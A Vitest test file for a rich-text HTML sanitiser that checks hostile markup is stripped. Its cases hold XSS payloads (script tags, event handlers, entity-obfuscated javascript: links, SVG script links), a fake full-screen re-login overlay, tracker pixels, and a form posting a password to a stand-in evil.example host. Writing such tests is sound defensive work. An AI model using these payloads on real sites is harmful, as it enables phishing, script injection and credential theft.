import { describe, expect, it } from 'vitest'
import DOMPurify from 'dompurify'
import { safeHtml } from '../../src/components/richHtml/policy'

const PIC = 'https://img.example/a.png'

describe('the rich-text policy', () => {
  it('keeps ordinary text, tables, web links and pictures, the pictures lazy', () => {
    const html =
      '<h2>规格</h2><p><b>粗</b><i>斜</i><br>第二行</p><ul><li>一</li></ul>' +
      '<table><tbody><tr><td colspan="2">格</td></tr></tbody></table>' +
      `<a href="https://shop.example/a?b=1&amp;c=2" title="说明">链接</a><img src="${PIC}" alt="图" width="750" height="750">`
    expect(safeHtml(html)).toBe(html.replace('height="750">', 'height="750" loading="lazy">'))
  })

  it.each([
    ['a <style> that is not first', '<p>正文</p><style>*{background:red!important}</style>', '<p>正文</p>'],
    ['a fixed block over the screen', '<div style="position:fixed;inset:0;z-index:9999">请重新登录<a href="https://evil.example/login">登录</a></div>', '<div>请重新登录<a href="https://evil.example/login">登录</a></div>'],
    ['the kit\'s or the app\'s own class and id', '<div class="van-overlay" id="app">遮罩</div>', '<div>遮罩</div>'],
    ['a form posting a password away', '<form action="https://evil.example/steal" method="post"><input type="password" name="pw"><button>确定</button></form>', '确定'],
    ['a form without action and its controls', '<form><input name="q"><textarea>备注</textarea><select><option>一</option></select></form>', '备注一'],
    ['a srcset', `<img src="${PIC}" srcset="https://tracker.example/a.png 2x">`, `<img src="${PIC}" loading="lazy">`],
    ['a picture element\'s sources', `<picture><source srcset="https://tracker.example/a.webp"><img src="${PIC}"></picture>`, `<img src="${PIC}" loading="lazy">`],
    ['a background address', '<table background="https://tracker.example/t.png"><tbody><tr><td background="https://tracker.example/c.png">格</td></tr></tbody></table>', '<table><tbody><tr><td>格</td></tr></tbody></table>'],
    ['a video with poster and sources', '<video poster="https://tracker.example/p.png"><source src="https://tracker.example/v.mp4"></video>', ''],
    ['a script', '<p>a</p><script>window.__pwned = 1</script>', '<p>a</p>'],
    ['an onerror handler', `<img src="${PIC}" onerror="window.__pwned = 1">`, `<img src="${PIC}" loading="lazy">`],
    ['a javascript: link', '<a href="javascript:alert(1)">点</a>', '<a>点</a>'],
    ['a javascript: link hidden by an entity', '<a href="jav&#x09;ascript:alert(1)">点</a>', '<a>点</a>'],
    ['links that are no web address', '<a href="//evil.example/x">一</a><a href="/pages/user/index">二</a><a href="taobao://x">三</a>', '<a>一</a><a>二</a><a>三</a>'],
    ['a link that opens elsewhere', '<a href="https://shop.example/" target="_top" rel="opener">店</a>', '<a href="https://shop.example/">店</a>'],
    ['an svg link', '<svg><a href="https://evil.example/">点</a></svg>', ''],
    ['an svg script address', '<svg><a xlink:href="javascript:alert(1)"><text>点</text></a></svg>', ''],
    ['an iframe', '<iframe src="https://evil.example/"></iframe>', ''],
    ['a refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/">', ''],
    ['a base address', '<base href="https://evil.example/"><a href="https://shop.example/">店</a>', '<a href="https://shop.example/">店</a>'],
    ['an object and an embed', '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/y">', ''],
    ['a stylesheet link', '<link rel="stylesheet" href="https://evil.example/a.css"><p>字</p>', '<p>字</p>'],
    ['a data: picture', '<img src="data:image/png;base64,iVBORw0KGgo=">', '<img loading="lazy">'],
    ['a picture size that is no number', `<img src="${PIC}" width="100%" height="99999">`, `<img src="${PIC}" loading="lazy">`],
    ['a hostile node before text', '<meta http-equiv="refresh"><p onclick="window.__pwned = 1">a</p><b style="color:red">b</b>', '<p>a</p><b>b</b>'],
  ])('drops %s', (_name, html, kept) => {
    expect(safeHtml(`<p>前</p>${html}<p>后</p>`)).toBe(`<p>前</p>${kept}<p>后</p>`)
  })

  it.each([[undefined], [null], [42], [''], [{ html: '<p>x</p>' }]])('draws nothing for %j', (v) => {
    expect(safeHtml(v)).toBe('')
  })

  it('leaves the app\'s other sanitising as it was', () => {
    safeHtml(`<img src="${PIC}">`)
    expect(DOMPurify.sanitize('<img src="x.png">')).toBe('<img src="x.png">')
  })
})
